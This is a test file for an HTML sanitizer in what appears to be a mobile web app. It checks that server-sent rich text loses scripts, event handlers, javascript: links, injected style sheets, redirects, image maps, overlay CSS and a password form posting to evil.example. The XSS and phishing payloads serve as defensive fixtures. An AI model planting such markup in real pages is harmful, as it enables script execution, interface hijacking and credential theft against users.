// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { richText, sanitize } from './sanitize'

/** The sanitised text as a DOM, to ask what survived. */
function parsed(html: string): HTMLElement {
  // The div is never attached to the page; parsing the result again lets tests ask by selector,
  // whatever the quoting or letter case of the text.
  const out = document.createElement('div')
  out.innerHTML = sanitize(html)
  return out
}

describe('richText', () => {
  // Compared as exact text, so the rows also fix what stays: the link keeps its text without an
  // href, and the picture gains an empty alt.
  it.each([
    ['a script element', '<p>ok</p><script>alert(1)</script>', '<p>ok</p>'],
    ['an image onerror', '<img src="x" onerror="alert(1)">', '<img src="x" alt="">'],
    ['a javascript: link', '<a href="javascript:alert(1)">tap</a>', '<a>tap</a>'],
    ['an event attribute', '<div onclick="alert(1)" class="c">x</div>', '<div class="c">x</div>'],
    [
      'an svg onload',
      '<svg onload="alert(1)"><circle r="1"></circle></svg>',
      '<svg><circle r="1"></circle></svg>',
    ],
  ])('removes %s', (_name, html, expected) => {
    expect(sanitize(html)).toBe(expected)
  })

  it('still fits images and widths to the screen, in design units the browser reads', () => {
    // One sample carries all the rewrites: a fixed width in a style, a line break, and a picture
    // with a width attribute and an event handler.
    const html =
      '<p style="width:600px;">a<br/>b</p><img src="https://cdn.example/a.png" width="600" onerror="alert(1)">'
    const out = document.createElement('div')
    out.innerHTML = richText(html)
    const img = out.querySelector('img')!
    // The fixed 600px becomes an upper bound relative to the parent, so the paragraph can shrink
    // on a narrow screen.
    expect(out.querySelector('p')!.getAttribute('style')).toBe('max-width:100%;')
    expect(out.querySelector('br')).toBeNull()
    expect(img.getAttribute('src')).toBe('https://cdn.example/a.png')
    expect([img.hasAttribute('width'), img.hasAttribute('onerror')]).toEqual([false, false])
    // The margin is 10 design units, written as a calc on --rpx because browsers know no rpx unit.
    expect(img.getAttribute('style')).toBe(
      'max-width:100%;height:auto;display:inline-block;margin:calc(10 * var(--rpx)) auto;',
    )
  })

  // A missing alt becomes the empty text, while one the server sends is kept.
  it.each([
    ['<img src="x">', ''],
    ['<img src="x" alt="门店">', '门店'],
  ])('gives %s the text %j', (html, alt) => {
    expect(parsed(html).querySelector('img')!.getAttribute('alt')).toBe(alt)
  })

  it.each([[''], [null], [undefined]])('gives the empty text for %j', (html) => {
    expect(richText(html)).toBe('')
  })
})

describe('server text cannot take over the app', () => {
  it.each([
    ['a style sheet hiding the bars', '<style>.cu-custom,.van-tabbar{display:none}</style><p>tip</p>'],
    ['a style sheet in svg', '<svg><style>*{display:none}</style></svg><p>tip</p>'],
    ['an @import', '<style>@import url(https://evil.example/x.css);</style><p>tip</p>'],
    ['an outside style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>tip</p>'],
    ['a base address', '<base href="https://evil.example/"><p>tip</p>'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>tip</p>'],
  ])('drops %s', (_name, html) => {
    const out = parsed(html)
    expect(out.querySelector('style, link, base, meta')).toBeNull()
    // textContent includes the text inside style elements, so an exact 'tip' also shows that no
    // rules were left behind as readable text.
    expect(out.textContent).toBe('tip')
  })

  it('drops a form, its fields and its buttons, keeping the text around them', () => {
    const out = parsed(
      '<form action="https://evil.example/steal" method="post">密码<input type="password" name="p">' +
        '<textarea></textarea><select><option>1</option></select><button formaction="https://evil.example">确定</button></form>',
    )
    expect(out.querySelector('form, input, button, textarea, select, option')).toBeNull()
    // Looks at the whole markup, since an address could survive in an attribute of an element the
    // selector above does not name.
    expect(out.innerHTML).not.toMatch(/evil\.example|formaction/)
    // Only the label is required; the test leaves open whether the option and button texts stay.
    expect(out.textContent).toContain('密码')
  })

  it.each([
    ['fixed over the whole screen', 'position:fixed;inset:0;z-index:9999;color:red', 'fixed'],
    ['absolute', 'color:red;POSITION: absolute; top:0', 'absolute'],
    ['sticky', 'position:sticky;color:red', 'sticky'],
  ])('takes the position out of a link styled %s, keeping the rest', (_name, style) => {
    const link = parsed(`<a href="https://evil.example" style="${style}">tap</a>`).querySelector('a')!
    // Read through the parsed style, so 'POSITION: absolute' is found under the same name as the
    // lower-case rows.
    expect(link.style.position).toBe('')
    expect(link.style.color).toBe('red')
  })

  // Each payload is first shown to do harm as the browser would read it unsanitised.
  it.each([
    [
      'over a picture',
      '<img src="p.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9999,9999" href="https://evil.example/"></map>',
    ],
    ['in capitals', '<IMG SRC="p.png" USEMAP="#m"><MAP NAME="m"><AREA HREF="https://evil.example/"></MAP>'],
    ['outside a map', '<img src="p.png" usemap="#m"><area href="https://evil.example/">'],
  ])('drops a picture map %s, whose links the browser would follow by itself', (_name, html) => {
    const raw = document.createElement('div')
    raw.innerHTML = html
    // The HTML parser lower-cases tag and attribute names, so the row in capitals is found by the
    // same selector.
    expect(raw.querySelector('area[href]')).not.toBeNull()
    const out = parsed(html)
    expect(out.querySelector('map, area, [usemap]')).toBeNull()
    expect(out.innerHTML).not.toContain('evil.example')
    expect(out.querySelector('img')!.getAttribute('src')).toBe('p.png')
  })

  // The names are the ones read back from the parsed style: 'margin:-900px 0 0 -900px' is asked as
  // margin-top and margin-left, its two negative sides.
  it.each([
    ['z-index and a transform', 'z-index:9999;transform:scale(40)', ['z-index', 'transform']],
    ['the transform properties', 'translate:0 -900px;rotate:180deg;scale:40', ['translate', 'rotate', 'scale']],
    ['an old spelling', '-webkit-transform:scale(40)', ['-webkit-transform']],
    ['a motion path', "offset-path:path('M0 -900')", ['offset-path']],
    ['a negative margin', 'margin:-900px 0 0 -900px', ['margin-top', 'margin-left']],
    ['a negative side', 'margin-top:calc(-1 * 900px)', ['margin-top']],
    ['a margin from a variable', '--m:-900px;margin-top:var(--m)', ['margin-top']],
  ])('keeps a flex item with %s in its place, keeping the rest of its style', (_name, style, names) => {
    // The flex parent matters: a flex item obeys z-index without any position, so taking out
    // position alone would not keep it in its layer.
    const html = `<div style="display:flex"><a href="https://evil.example" style="${style};color:red">tap</a></div>`
    const raw = document.createElement('div')
    raw.innerHTML = html
    const before = raw.querySelector('a')!.style
    // Shows that the DOM understood each property first; one it could not parse would read ''
    // before and after alike, and the check below would prove nothing.
    expect(names.map((name) => before.getPropertyValue(name))).not.toContain('')
    const link = parsed(html).querySelector('a')!
    expect(names.map((name) => link.style.getPropertyValue(name))).toEqual(names.map(() => ''))
    expect(link.style.color).toBe('red')
  })

  it('keeps margins that stay inside the box', () => {
    const p = parsed('<p style="margin:10rpx auto 0;margin-left:4px">x</p>').querySelector('p')!
    // Zero, positive and auto margins stay, with 10rpx turned into a calc on --rpx.
    expect(p.getAttribute('style')).toBe('margin:calc(10 * var(--rpx)) auto 0;margin-left:4px')
  })

  it('drops an inline style that tries an @import', () => {
    const div = parsed(
      '<div style="@import url(https://evil.example/x.css); color:red">x</div>',
    ).firstElementChild!
    // The whole attribute goes, color:red included, unlike the cases above where only the
    // offending property is taken out.
    expect(div.hasAttribute('style')).toBe(false)
  })

  it('keeps no target that would open another window', () => {
    const link = parsed('<a href="https://a.example" target="_top">x</a>').querySelector('a')!
    // Only target goes; the link keeps its href unchanged.
    expect(link.hasAttribute('target')).toBe(false)
    expect(link.getAttribute('href')).toBe('https://a.example')
  })
})
